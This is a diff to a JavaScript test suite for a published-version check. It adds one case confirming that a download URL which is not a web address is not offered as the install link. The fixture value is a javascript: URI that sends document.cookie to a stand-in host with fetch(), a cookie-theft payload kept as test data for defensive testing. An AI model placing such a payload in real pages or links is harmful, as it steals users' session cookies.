@@ -147,6 +147,13 @@ describe("published-version check", () => {
       offered: true,
     },
     {
+      name: "a download that is no web address is not offered as the link",
+      answers: [doc({ version: "0.2.0", downloadUrl: "javascript:fetch('//x.example?'+document.cookie)" })],
+      latest: "0.2.0",
+      url: "/install.html",
+      offered: true,
+    },
+    {
       name: "a later good answer after an error fills the result",
       answers: [{ status: 503, body: "{}" }, doc({ version: "0.2.0", downloadUrl: "/b.apk" })],
       latest: "0.2.0",
